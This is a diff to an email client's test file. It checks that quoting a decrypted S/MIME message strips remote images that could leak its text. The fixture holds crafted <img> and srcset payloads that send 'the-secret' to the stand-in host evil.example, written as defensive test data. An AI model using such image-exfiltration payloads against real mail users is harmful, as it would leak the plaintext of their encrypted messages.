@@ -117,15 +117,15 @@ describe("replies", () => {
 
 it("quotes encrypted mail without the pictures that could leak its text", async () => {
   const outcome = { kind: "smime", signature: "none", signer: null, signedAt: null, reason: null } as const;
-  const spies = `<img alt=">" src='http://evil.example/?the-secret'><IMG/src=//evil.example/?the-secret>`;
-  receive({}, `${spies}<img src="data:image/png;base64,AAAA">`, {
+  const spies = `<img alt=">" src='http://evil.example/?the-secret'><IMG/src=//evil.example/?the-secret><img srcset="data:, 1x, //evil.example/?the-secret 2x">`;
+  receive({}, `${spies}<img src= "data:image/png;base64,AAAA">`, {
     ...outcome,
     encrypted: true,
     decrypted: true,
   });
   const { html } = await program.engine.compose.quoteFor("m", "forward");
-  expect(html).not.toMatch(/[\s/]src=(?!"data:)/i);
-  expect(html).toContain('src="data:image/png');
+  expect(html).not.toMatch(/[\s/]src(?:set)?=(?! "data:)/i);
+  expect(html).toContain('src= "data:image/png');
 });
 
 it("keeps a letter with encrypted source text encrypted, whichever address sends it", async () => {
